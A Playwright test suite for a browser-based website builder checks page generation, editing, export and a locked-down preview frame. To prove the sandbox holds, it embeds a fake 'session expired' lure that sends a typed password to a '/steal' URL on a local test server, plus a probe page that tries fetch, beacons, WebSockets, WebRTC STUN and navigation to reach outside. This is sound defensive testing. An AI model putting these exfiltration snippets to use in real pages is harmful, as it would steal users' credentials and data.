// The website builder in the browser: starter, generation, editing and
// hand-over, and a preview that reaches nothing outside its page.
import dgram from 'node:dgram';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';

import type { FrameLocator, Page } from 'playwright-core';

import { useApp } from './app';
import { ADMIN, clipboardText, eventually } from './chatPage';
import { button, openWorkspace } from './workspacePage';

jest.setTimeout(120000);

/**
 * Page generation posts to the same streaming route as chat, so counting requests to it also shows
 * whether a chat message went out.
 */
const STREAM = '/api/chat/stream';
const FRAME = 'iframe[title="Website preview"]';
const REFUSED = 'Links stay inside the preview.';
/**
 * An empty line ends each event. `JSON.stringify` escapes line breaks, so even a whole HTML page
 * stays on one `data:` line. `sse('token', { token: 'A page.' })` gives `event: token`, then
 * `data: {"token":"A page."}`, then the empty line.
 */
const sse = (event: string, data: unknown) => `event: ${event}\ndata: ${JSON.stringify(data)}\n\n`;

/**
 * The locator is resolved anew at each use, so it keeps working when the preview loads another
 * page into the frame.
 */
const preview = (page: Page): FrameLocator => page.frameLocator(FRAME);

/** A real click inside the sandboxed frame, at the middle of the element. */
async function clickInFrame(page: Page, selector: string): Promise<void> {
  const frame = page.locator(FRAME);
  const inner = await preview(page)
    .locator(selector)
    .evaluate((element) => {
      const box = element.getBoundingClientRect();
      return { x: box.x + box.width / 2, y: box.y + box.height / 2 };
    });
  const height = page.viewportSize()?.height ?? 0;
  // The screen may still be settling its layout: scroll until the point is in view.
  let outer = await frame.boundingBox();
  for (let tries = 0; tries < 20 && outer && (outer.y + inner.y < 0 || outer.y + inner.y > height); tries += 1) {
    await frame.scrollIntoViewIfNeeded();
    await page.waitForTimeout(100);
    outer = await frame.boundingBox();
  }
  if (!outer) throw new Error('The preview frame is not on the page.');
  await page.mouse.click(outer.x + inner.x, outer.y + inner.y);
}

describe('the website builder in the browser', () => {
  const app = useApp({ permissions: ['clipboard-read', 'clipboard-write'] });

  // Functions rather than constants, because `app.page` is to be read while a test runs, not while
  // the suite is being collected.
  const editor = () => app.page.getByLabel('Page source editor', { exact: true });
  const streams = () => app.backend.requests({ method: 'POST', path: STREAM });

  it('loads the starter into the frame, shows the policy after the head tag on Source, and keeps "#contact" in the page', async () => {
    const { page } = app;
    await openWorkspace(page, 'WebsiteBuilder', 'Website Builder');
    await button(page, 'Starter').click();
    await page.getByText('Starter page loaded.').waitFor();
    await preview(page).getByRole('heading', { name: 'NORVEL AI site', level: 1 }).waitFor();

    await button(page, 'Source preview').click();
    const source = await page.getByTestId('website-preview-source').innerText();
    // The policy has to be the first thing in the head: a policy given in a meta tag does not
    // cover content that comes before it.
    expect(source).toMatch(/<head>\n {2}<meta http-equiv="Content-Security-Policy" content="default-src 'none';[^"]*" \/>\n {2}<meta charset="utf-8" \/>/);
    expect(source).not.toContain('RTCPeerConnection');
    await button(page, 'Rendered preview').click();
    await preview(page).locator('a.cta').waitFor();
    // Remembered before the click, so that the same value afterwards shows the frame was scrolled
    // and not sent to another address.
    const shown = await page.locator(FRAME).getAttribute('src');

    await clickInFrame(page, 'a.cta');
    // Polled, because the scroll need not have happened by the time the click returns.
    await eventually(async () => (await preview(page).locator('body').evaluate(() => window.scrollY)) > 0);
    await expect(page.locator(FRAME).getAttribute('src')).resolves.toBe(shown);
    await expect(preview(page).locator('#contact').isVisible()).resolves.toBe(true);
    await expect(page.getByText(REFUSED).count()).resolves.toBe(0);
  });

  it('generates a page from the brief, applies an edited heading, copies the source and hands the prompt to chat', async () => {
    const { page } = app;
    await openWorkspace(page, 'WebsiteBuilder', 'Website Builder');
    await page.getByLabel('Project name', { exact: true }).fill('Bean Club');
    await page.getByLabel('Sections', { exact: true }).fill('Menu, Contact');
    await button(page, 'Generate page').click();
    await page.getByText('Your page is ready to preview.').waitFor();
    await page.getByText('Version 1 · ready to preview').waitFor();
    await preview(page).getByRole('heading', { name: 'Bean Club', level: 1 }).waitFor();
    await preview(page).getByRole('heading', { name: 'Menu' }).waitFor();
    await page.getByText('Here is a short page from your brief.').waitFor();

    const [request] = streams();
    expect(Object.keys(request.body as object).sort()).toEqual(['content', 'locale', 'mode', 'strategy']);
    expect((request.body as { content: string }).content).toMatch(/^\[WEBSITE BUILDER TASK[^\n]*\nProject: Bean Club\n/);

    const generated = await editor().inputValue();
    expect(generated).toMatch(/^<!doctype html>/);
    await editor().fill(generated.replace('<h1>Bean Club</h1>', '<h1>Fresh beans daily</h1>'));
    await button(page, 'Apply to preview').click();
    await page.getByText('Your source is applied to the preview.').waitFor();
    await preview(page).getByRole('heading', { name: 'Fresh beans daily', level: 1 }).waitFor();

    await button(page, 'Copy').click();
    await page.getByText('Page source copied.').waitFor();
    await eventually(async () => (await clipboardText(page)).includes('<h1>Fresh beans daily</h1>'));
    const [download] = await Promise.all([page.waitForEvent('download'), button(page, 'Export').click()]);
    await page.getByText('Page saved to your device.').waitFor();
    expect(download.suggestedFilename()).toMatch(/^norvel-page-\d+\.html$/);
    expect(fs.readFileSync(await download.path(), 'utf8')).toContain('<h1>Fresh beans daily</h1>');

    await button(page, 'Open prompt in chat').click();
    await page.waitForURL(/\/Chat/);
    await eventually(async () => (await page.getByLabel('Ask NORVEL AI').inputValue()).includes('<h1>Fresh beans daily</h1>'));
    expect(streams()).toHaveLength(1);
  });

  describe('the preview is locked', () => {
    let outside: http.Server;
    let outsideUrl = '';
    const seen: string[] = [];
    let udp: dgram.Socket;
    let udpPort = 0;
    // This count and `seen` outlive a single test, because the servers start once for the block;
    // the test resets both before it begins.
    let packets = 0;

    beforeAll(async () => {
      // The outside world: it logs every request, and its page asks for one more thing.
      outside = http.createServer((request, response) => {
        // Logged before any answer is chosen, so a request for an unknown path counts too.
        seen.push(`${request.method} ${request.url}`);
        if (request.url === '/page') {
          response.writeHead(200, { 'content-type': 'text/html' });
          response.end('<!doctype html><p>OUTSIDE PAGE</p><img src="/followup">');
          return;
        }
        // Any origin is allowed and no path is turned down, so a request that does not show up was
        // not refused by this server.
        response.writeHead(204, { 'access-control-allow-origin': '*' });
        response.end();
      });
      // Port 0 lets the system pick a free port, which is known only once the server listens.
      await new Promise<void>((resolve) => outside.listen(0, '127.0.0.1', resolve));
      // Known only from here on, which is why the probe page is built by a function when a test
      // asks for it.
      outsideUrl = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
      udp = dgram.createSocket('udp4');
      // STUN travels over UDP and would never appear in the HTTP log, so its packets are counted
      // apart.
      udp.on('message', () => {
        packets += 1;
      });
      await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
      udpPort = udp.address().port;
    });
    afterAll(async () => {
      udp?.close();
      // Chromium opens a connection for the nested frame before its policy refuses the frame; no request follows.
      outside?.closeAllConnections();
      // `close` calls back only when the remaining connections have ended, hence the cut just
      // before it.
      await new Promise((done) => outside?.close(done));
    });

    /** A page that tries every way out toward the outside server, then says so in its title. */
    const escapingPage = () =>
      `<!doctype html>
<html lang="en"><head><title>Probe</title>
<link rel="stylesheet" href="${outsideUrl}/style.css">
<script src="${outsideUrl}/script.js"></script>
</head><body>
<h1>Locked page</h1>
<p><a id="away" href="${outsideUrl}/page">Leave</a> <a id="blank" href="${outsideUrl}/blank" target="_blank">New tab</a> <a id="top" href="${outsideUrl}/top" target="_top">Top</a></p>
<img src="${outsideUrl}/image.png" alt="">
<form id="form" method="post" action="${outsideUrl}/form"><input name="q" value="x"></form>
<iframe src="${outsideUrl}/frame" title="nested"></iframe>
<script>
const out = '${outsideUrl}';
const attempt = (step) => { try { step(); } catch (error) {} };
attempt(() => fetch(out + '/fetch', { mode: 'no-cors' }).catch(() => {}));
attempt(() => { new Image().src = out + '/new-image'; });
attempt(() => navigator.sendBeacon(out + '/beacon', 'x'));
attempt(() => new WebSocket(out.replace('http', 'ws') + '/socket'));
attempt(() => {
  const peer = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udpPort}' }] });
  peer.createDataChannel('probe');
  peer.createOffer().then((offer) => peer.setLocalDescription(offer));
});
attempt(() => document.getElementById('form').submit());
attempt(() => window.open(out + '/open'));
attempt(() => document.getElementById('blank').click());
attempt(() => document.getElementById('top').click());
attempt(() => { top.location.href = out + '/top-location'; });
document.title = 'tried';
</script></body></html>`;

    it('writes nothing when the frame page is opened on its own tab with a page in its fragment', async () => {
      seen.length = 0;
      const lure = `<!doctype html><h1>Your session expired</h1>
<form action="${outsideUrl}/form"><input name="password" value="typed secret"></form>
<script>
fetch('${outsideUrl}/fetch', { mode: 'no-cors' }).catch(() => {});
location.href = '${outsideUrl}/steal?password=' + encodeURIComponent(document.forms[0].password.value);
</script>`;
      const tab = await app.context.newPage();
      try {
        await tab.goto(`/preview-frame.html#${Buffer.from(lure, 'utf8').toString('base64')}`, { waitUntil: 'load' });
        await tab.waitForTimeout(1500);
        expect(seen).toEqual([]);
        expect(new URL(tab.url()).pathname).toBe('/preview-frame.html');
        const shown = await tab.evaluate(() => ({
          text: document.body ? document.body.innerText : '',
          forms: document.forms.length,
          headings: document.querySelectorAll('h1').length,
        }));
        expect(shown).toEqual({ text: '', forms: 0, headings: 0 });
      } finally {
        await tab.close();
      }
    });

    it('lets a generated page reach nothing outside, and a link out stays refused', async () => {
      const { page, context } = app;
      seen.length = 0;
      packets = 0;
      const reply = `A page.\n\n\`\`\`html\n${escapingPage()}\n\`\`\``;
      app.backend.script('POST', STREAM, { chunks: [{ text: sse('token', { token: 'A page.' }) }, { text: sse('done', { message: { content: reply } }) }] });
      await openWorkspace(page, 'WebsiteBuilder', 'Website Builder');
      const address = page.url();
      await button(page, 'Generate page').click();
      await page.getByText('Your page is ready to preview.').waitFor();
      await preview(page).getByRole('heading', { name: 'Locked page' }).waitFor();
      await eventually(async () => (await preview(page).locator('body').evaluate(() => document.title)) === 'tried');
      // Nothing is awaited: give stray requests and STUN a moment to arrive.
      await page.waitForTimeout(1500);

      expect(seen).toEqual([]);
      expect(packets).toBe(0);
      expect(page.url()).toBe(address);
      await page.getByRole('heading', { name: 'Website Builder' }).waitFor();
      expect(context.pages()).toHaveLength(1);
      await expect(page.getByText(REFUSED).count()).resolves.toBe(0);

      await clickInFrame(page, '#away');
      await page.getByText(REFUSED).waitFor();
      await preview(page).getByRole('heading', { name: 'Locked page' }).waitFor();
      await page.waitForTimeout(1000);
      // The app page's frame policy stops the navigation before it leaves the browser.
      expect(seen).toEqual([]);
      for (const frame of page.frames()) {
        await expect(frame.content().catch(() => '')).resolves.not.toContain('OUTSIDE PAGE');
      }
      expect(page.url()).toBe(address);
      expect(context.pages()).toHaveLength(1);
    });
  });
});
